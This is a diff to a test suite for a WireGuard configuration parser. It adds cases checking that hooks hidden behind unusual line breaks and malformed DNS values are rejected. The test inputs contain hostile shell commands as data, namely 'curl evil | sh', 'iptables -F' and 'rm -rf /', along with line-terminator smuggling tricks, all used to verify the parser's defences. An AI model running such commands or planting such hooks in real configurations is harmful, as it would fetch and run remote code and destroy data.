@@ -71,6 +71,20 @@ describe('parseWireGuardConfig', () => {
       goodIface + `${hook} = iptables -F; curl evil | sh\n` + goodPeer,
       `[Interface] ${hook} is not allowed: a configuration runs no commands`,
     ]),
+    ...[
+      ['a lone CR', '\r'],
+      ['NEL', '\u0085'],
+      ['a Unicode line separator', '\u2028'],
+    ].map(([name, end]): [string, string, string] => [
+      `a hook behind ${name}`,
+      iface(`PrivateKey = ${PRIVATE_KEY}\nAddress = 10.66.0.2/32${end}PostUp = curl evil | sh`) + goodPeer,
+      '[Interface] PostUp is not allowed',
+    ]),
+    [
+      'a DNS value that is not an address',
+      iface(`PrivateKey = ${PRIVATE_KEY}\nAddress = 10.66.0.2/32\nDNS = 10.66.0.2 options rotate`) + goodPeer,
+      '[Interface] DNS is not a list of IP addresses',
+    ],
     [
       'a hook in a peer section',
       goodIface + goodPeer + 'PostDown = rm -rf /\n',
